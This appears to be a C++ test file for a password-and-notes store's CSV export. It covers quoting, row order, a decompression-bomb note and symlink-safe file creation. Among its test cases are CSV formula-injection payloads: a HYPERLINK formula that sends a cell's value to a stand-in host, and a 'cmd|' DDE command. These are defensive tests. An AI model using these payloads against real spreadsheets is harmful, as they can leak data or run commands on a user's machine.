// The CSV export, read back byte for byte and by a CSV reader.

#include "store/fields/FieldCipher.h"
#include "store/fields/Identifiers.h"
#include "store/fields/ScrambleText.h"
#include "store/items/ItemSql.h"
#include "store/sql/Transaction.h"
#include "tests/store/items/ItemStoreFixture.h"
#include "tests/support/Slurp.h"

#include <sys/stat.h>

#include <filesystem>
#include <fstream>
#include <iterator>
#include <set>

namespace velkin::testing {
namespace {

// A CSV reader after RFC 4180: quoted fields may hold commas, quotes (doubled) and line breaks.
std::vector<std::vector<std::string>> ReadCsv(const std::string& text) {
    // Starts with one record holding one empty field, so that records.back().back() exists from
    // the first character on. Empty input therefore gives one record, not none.
    std::vector<std::vector<std::string>> records(1, std::vector<std::string>(1));
    bool quoted = false;
    for (size_t i = 0; i < text.size(); ++i) {
        const char c = text[i];
        // Fetched anew for each character, because adding a field or a record may move the strings
        // and leave an older reference dangling.
        std::string& field = records.back().back();
        if (quoted) {
            // Inside quotes a doubled quote stands for one, and ++i steps over the second. "a""b"
            // in the file is read as a"b.
            if (c == '"' && i + 1 < text.size() && text[i + 1] == '"')
                field += text[++i];
            else if (c == '"')
                quoted = false;
            else
                field += c;
        } else if (c == '"') {
            quoted = true;
        } else if (c == ',') {
            records.back().emplace_back();
        } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
            // Only CR LF outside quotes ends a record; inside quotes both characters are kept as
            // data. A line break at the end of the file would add a record with one empty field,
            // which the tests' record counts would catch.
            ++i;
            records.emplace_back(1);
        } else {
            field += c;
        }
    }
    return records;
}

using Csv = ItemStoreTest;

// Six items are made and three are exported: the plain note, the link and the hot note without a
// title. The protected note, the one with n8State 2 and the one with n8Conflict 2 must be missing
// from the file.
TEST_P(Csv, TheExportIsExactAndReadsBack) {
    const std::string noteDoc = "line 1\r\nline 2, \"quoted\"\n\xe4\xb8\xad";
    const std::string note = NewNote("Say \"hi\", then go", noteDoc);
    const std::string link = NewLink("Bank", "https://bank.example/login");
    ItemChange change;
    change.uuid = link;
    change.text(ItemChange::Login) = "me";
    change.text(ItemChange::Password) = "p\"w";
    change.text(ItemChange::Doc) = std::string(256, 'x');
    ASSERT_TRUE(store.UpdateItem(change));
    ASSERT_TRUE(store.SetItemPassword(link, "", "pw", ""));
    ASSERT_TRUE(store.SetItemPassword(link, "pw", "", "my tip")); // unprotected again, with a tip
    const std::string secret = NewNote("secret", "hidden");
    ASSERT_TRUE(store.SetItemPassword(secret, "", "pw", ""));
    const std::string trash = NewNote("in trash", "t");
    const std::string copy = NewNote("copy", "c");
    const std::string hot = NewNote("", "");
    Exec("UPDATE vk_item SET n8State=2 WHERE szUuid='" + trash + "'");
    Exec("UPDATE vk_item SET n8Conflict=2 WHERE szUuid='" + copy + "'");
    Exec("UPDATE vk_item SET n8State=1 WHERE szUuid='" + hot + "'");
    // Gives each row its own known time in the order of insertion, so that a record in the file
    // can be matched to its item.
    Exec("UPDATE vk_item SET nCreateTime=1700000000+rowid");
    const int noteTime = Number("SELECT nCreateTime FROM vk_item WHERE szUuid=?", note);
    const int linkTime = Number("SELECT nCreateTime FROM vk_item WHERE szUuid=?", link);
    const int hotTime = Number("SELECT nCreateTime FROM vk_item WHERE szUuid=?", hot);
    // After the password came and went the doc size is that of the stored text.
    const int linkSize = Number("SELECT nDocSize FROM vk_doc WHERE szUuid=?", link);
    // For this link doc_size is the size of the stored form, not of the 256 letters. Without a
    // content key the two are equal, and 256 is above 255, so "compressed" is 1. With a key the
    // stored size decides, which is why the expected text below computes the flag from linkSize.
    EXPECT_EQ(linkSize, static_cast<int>(EncipherField(std::string(256, 'x'), key(), true).size()));

    const std::string out = dir.File("export.csv");
    ASSERT_TRUE(store.ExportCsv(out));
    // The names in the header are not quoted, but every value is, even numbers and empty ones. CR
    // LF stands before each record and not after the last. The note's doc_size counts bytes: its
    // 26 characters make 28, as the last one takes three.
    const std::string expected =
        "created_at,title,url,favorited,compressed,doc_size,password_mask,password_tip,url_account,url_password,doc"
        "\r\n\"" +
        std::to_string(noteTime) + "\",\"Say \"\"hi\"\", then go\",\"\",\"0\",\"0\",\"" +
        std::to_string(noteDoc.size()) +
        "\",\"\",\"\",\"\",\"\","
        "\"line 1\r\nline 2, \"\"quoted\"\"\n\xe4\xb8\xad\""
        "\r\n\"" +
        std::to_string(linkTime) + "\",\"Bank\",\"https://bank.example/login\",\"1\",\"" +
        (linkSize > 255 ? "1" : "0") + "\",\"" + std::to_string(linkSize) + "\",\"\",\"my tip\",\"me\",\"p\"\"w\",\"" +
        std::string(256, 'x') +
        "\""
        "\r\n\"" +
        std::to_string(hotTime) + "\",\"\",\"\",\"0\",\"0\",\"0\",\"\",\"\",\"\",\"\",\"\"";
    EXPECT_EQ(Slurp(out), expected);

    const auto records = ReadCsv(Slurp(out));
    ASSERT_EQ(records.size(), 4u);
    EXPECT_EQ(records[0].size(), 11u);
    EXPECT_EQ(records[0][1], "title");
    EXPECT_EQ(records[1][1], "Say \"hi\", then go");
    EXPECT_EQ(records[1][10], "line 1\r\nline 2, \"quoted\"\n\xe4\xb8\xad");
    EXPECT_EQ(records[2][2], "https://bank.example/login");
    EXPECT_EQ(records[2][9], "p\"w");
    EXPECT_EQ(records[3][0], std::to_string(hotTime));
    for (const auto& r : records)
        EXPECT_EQ(r.size(), 11u);
}

// Enough notes for many batches of rows: every row comes out whole, in the order the rows
// are read, whatever thread turned it into text.
TEST_P(Csv, ManyRowsComeOutInTheirOrder) {
    constexpr int kRows = 1500;
    // Writes a cell as the export should, independently of the store's code: quotes around the
    // value and each quote in it doubled.
    auto quoted = [](const std::string& value) {
        std::string out = "\"";
        for (const char c : value)
            out += c == '"' ? std::string("\"\"") : std::string(1, c);
        return out + '"';
    };
    std::string expected =
        "created_at,title,url,favorited,compressed,doc_size,password_mask,password_tip,url_account,url_password,doc";
    {
        auto db = Raw();
        // The rows must be committed before the export, or the guard rolls them back and the file
        // holds only the header. It is declared after db so that it ends before the connection
        // does.
        SqlTransaction transaction(*db);
        CppSQLite3Statement item =
            db->compileStatement("INSERT INTO vk_item (szUuid,nCreateTime,szTitle,szUrl) VALUES (?,?,?,?)");
        CppSQLite3Statement doc =
            db->compileStatement("INSERT INTO vk_doc (szUuid,szDoc,nDocSize,szLogin) VALUES (?,?,?,?)");
        for (int i = 0; i < kRows; ++i) {
            const std::string uuid = NewUuid();
            // The remainders mix the cases: a quoted word in every third title, a url in every
            // fourth row, a login in every fifth.
            const std::string title = "row " + std::to_string(i) + (i % 3 ? "" : " \"q\"");
            const std::string url = i % 4 ? "" : "https://example.org/" + std::to_string(i);
            // The run of 'n' grows from 0 to 399, so the texts fall on both sides of the 255-byte
            // limit. Row 244 has 11 + 244 = 255 bytes and gets "0" for compressed, row 245 has 256
            // and gets "1".
            const std::string text = "note " + std::to_string(i) + ",\r\n" + std::string(static_cast<size_t>(i % 400), 'n');
            const std::string login = i % 5 ? "" : "user" + std::to_string(i);
            item.bind(1, uuid);
            // Times rise with the insertion order, so both orders lead to the same expected file.
            item.bind(2, 1700000000 + i);
            item.bind(3, ScrambleText(title, key()));
            item.bind(4, ScrambleText(url, key()));
            item.execDML();
            doc.bind(1, uuid);
            doc.bind(2, EncipherField(text, key(), true));
            doc.bind(3, static_cast<int>(text.size()));
            doc.bind(4, EncipherField(login, key(), false));
            doc.execDML();
            const std::vector<std::string> fields = {std::to_string(1700000000 + i),
                                                     title,
                                                     url,
                                                     url.empty() ? "0" : "1",
                                                     text.size() > 255 ? "1" : "0",
                                                     std::to_string(text.size()),
                                                     "",
                                                     "",
                                                     login,
                                                     "",
                                                     text};
            expected += "\r\n";
            for (size_t f = 0; f < fields.size(); ++f)
                expected += (f ? "," : "") + quoted(fields[f]);
        }
        transaction.Commit();
    }
    const std::string out = dir.File("many.csv");
    ASSERT_TRUE(store.ExportCsv(out));
    EXPECT_EQ(Slurp(out), expected);
}

TEST_P(Csv, ANoteThatInflatesBeyondItsRecordedSizeIsLeftEmpty) {
    if (!bound())
        GTEST_SKIP() << "without a content key notes are stored as they are";
    const std::string uuid = NewNote("bomb", "x");
    NewNote("fine", "fine note");
    {
        auto db = Raw();
        // The recorded size of 16 is what contradicts the huge text; the key is the right one.
        // That size is no exact limit: in the first test a doc of 256 letters comes out whole,
        // although the size of its stored form is recorded.
        CppSQLite3Statement s = db->compileStatement("UPDATE vk_doc SET szDoc=?,nDocSize=16 WHERE szUuid=?");
        s.bind(1, EncipherField(HugeNote(), key(), true));
        s.bind(2, uuid);
        s.execDML();
    }
    const std::string out = dir.File("bomb.csv");
    ASSERT_TRUE(store.ExportCsv(out));
    const std::string text = Slurp(out);
    EXPECT_LT(text.size(), 1000u);
    const auto records = ReadCsv(text);
    // The row itself stays, with its title and an empty doc cell, and the export goes on to the
    // next note.
    ASSERT_EQ(records.size(), 3u);
    EXPECT_EQ(records[1][1], "bomb");
    EXPECT_EQ(records[1][10], "");
    EXPECT_EQ(records[2][10], "fine note");
}

TEST_P(Csv, NothingToExportGivesTheHeaderAlone) {
    const std::string secret = NewNote("secret", "hidden");
    ASSERT_TRUE(store.SetItemPassword(secret, "", "pw", ""));
    const std::string out = dir.File("empty.csv");
    // The temporary stream is closed at the end of this statement, so the old content is in the
    // file before the export runs.
    std::ofstream(out) << "old content that is replaced";
    ASSERT_TRUE(store.ExportCsv(out));
    EXPECT_EQ(Slurp(out),
              "created_at,title,url,favorited,compressed,doc_size,password_mask,password_tip,url_account,url_password,"
              "doc");
    // A folder that does not exist is reported by the return value, not by an exception.
    EXPECT_FALSE(store.ExportCsv(dir.File("no/such/folder/out.csv")));
}

// A text starting with =, +, -, @, a tab or a CR gets a single quote in front. Only the very first
// character counts, so " =1" and "a=b" stay as they are, and a text that already starts with a
// quote gets no second one.
TEST_P(Csv, TextCellsThatSpreadsheetsReadAsFormulasGetAQuote) {
    struct Case {
        std::string text, cell;
    };
    const Case cases[] = {
        {"=HYPERLINK(\"http://x.example/?\"&J2)", "'=HYPERLINK(\"http://x.example/?\"&J2)"},
        {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"\t=1", "'\t=1"},
        {"\r=1", "'\r=1"},
        {"a=b", "a=b"},
        {" =1", " =1"},
        {"'quoted", "'quoted"},
        {"", ""},
    };
    {
        auto db = Raw();
        CppSQLite3Statement item =
            db->compileStatement("INSERT INTO vk_item (szUuid,nCreateTime,szTitle,szUrl,szPwdTip) VALUES (?,?,?,?,?)");
        CppSQLite3Statement doc =
            db->compileStatement("INSERT INTO vk_doc (szUuid,szDoc,nDocSize,szLogin,szPassword) VALUES (?,?,?,?,?)");
        int time = 1700000000;
        for (const Case& c : cases) {
            const std::string uuid = NewUuid();
            item.bind(1, uuid);
            item.bind(2, time++);
            // Title, url and tip get the same text, as do doc, login and password below, so one
            // row tries a case in all six text columns.
            for (int column = 3; column <= 5; ++column)
                item.bind(column, ScrambleText(c.text, key()));
            item.execDML();
            doc.bind(1, uuid);
            doc.bind(2, EncipherField(c.text, key(), true));
            doc.bind(3, static_cast<int>(c.text.size()));
            doc.bind(4, EncipherField(c.text, key(), false));
            doc.bind(5, EncipherField(c.text, key(), false));
            doc.execDML();
        }
    }
    const std::string out = dir.File("formulas.csv");
    ASSERT_TRUE(store.ExportCsv(out));
    const auto records = ReadCsv(Slurp(out));
    // Checked before the loop indexes the records; the extra one is the header, hence i + 1 below.
    ASSERT_EQ(records.size(), std::size(cases) + 1);
    for (size_t i = 0; i < std::size(cases); ++i) {
        ASSERT_EQ(records[i + 1].size(), 11u);
        for (const size_t column : {1, 2, 7, 8, 9, 10}) // title, url, tip, login, password, doc
            EXPECT_EQ(records[i + 1][column], cases[i].cell) << records[0][column] << ": " << cases[i].text;
        EXPECT_EQ(records[i + 1][0], std::to_string(1700000000 + i)) << "numbers are no text cells";
    }
}

TEST_P(Csv, TheFileIsMadeWhereNothingCanBePlantedAndOnlyItsOwnerReadsIt) {
    NewLink("bank", "https://bank.example/");
    // lstat looks at a link itself, not at its target. The mask keeps the permission bits and
    // drops the file type; -1 means the path could not be examined.
    auto mode = [](const std::string& path) {
        struct stat st {};
        return ::lstat(path.c_str(), &st) == 0 ? static_cast<int>(st.st_mode & 07777) : -1;
    };
    const std::string out = dir.File("export.csv"), victim = dir.File("victim.txt");
    // The old, predictable name of the file the export was written to: a link to another file
    // of the user's there, or a file that everybody may read and write.
    enum class Planted { Link, OpenFile };
    for (const Planted planted : {Planted::Link, Planted::OpenFile}) {
        // Clears what the first pass left behind. Removing a symbolic link takes away the link and
        // not victim.txt, and a path that does not exist is no error.
        std::filesystem::remove(out);
        std::filesystem::remove(out + ".part");
        std::ofstream(victim, std::ios::trunc) << "precious";
        // The older export is readable by everybody, so the 0600 expected below shows that its
        // mode is not carried over to the new file.
        std::ofstream(out) << "an older export";
        ::chmod(out.c_str(), 0644);
        if (planted == Planted::Link) {
            std::filesystem::create_symlink(victim, out + ".part");
        } else {
            std::ofstream(out + ".part") << "planted";
            ::chmod((out + ".part").c_str(), 0666);
        }
        ASSERT_TRUE(store.ExportCsv(out));
        // Writing to export.csv.part would go through the link and replace "precious", or in the
        // other pass replace "planted". Both must survive, and the planted entry must keep its
        // kind and mode.
        EXPECT_EQ(Slurp(victim), "precious");
        EXPECT_EQ(Slurp(out + ".part"), planted == Planted::Link ? "precious" : "planted");
        if (planted == Planted::Link)
            EXPECT_TRUE(std::filesystem::is_symlink(out + ".part"));
        else
            EXPECT_EQ(mode(out + ".part"), 0666);
        EXPECT_EQ(Slurp(out).substr(0, 11), "created_at,");
        EXPECT_NE(Slurp(out).find("bank.example"), std::string::npos);
        EXPECT_EQ(mode(out), 0600);
        // Nothing else is left beside it.
        std::set<std::string> names;
        for (const auto& entry : std::filesystem::directory_iterator(dir.path()))
            names.insert(entry.path().filename().string());
        // The whole folder is compared, so a temporary file left under any name makes the test
        // fail.
        EXPECT_EQ(names, (std::set<std::string>{"items.velkin", "export.csv", "export.csv.part", "victim.txt"}));
    }
}

// Runs each test twice, with and without a content key, because the stored forms differ while the
// exported text must not.
INSTANTIATE_TEST_SUITE_P(Keys, Csv, ::testing::Bool(), KeyName);

} // namespace
} // namespace velkin::testing
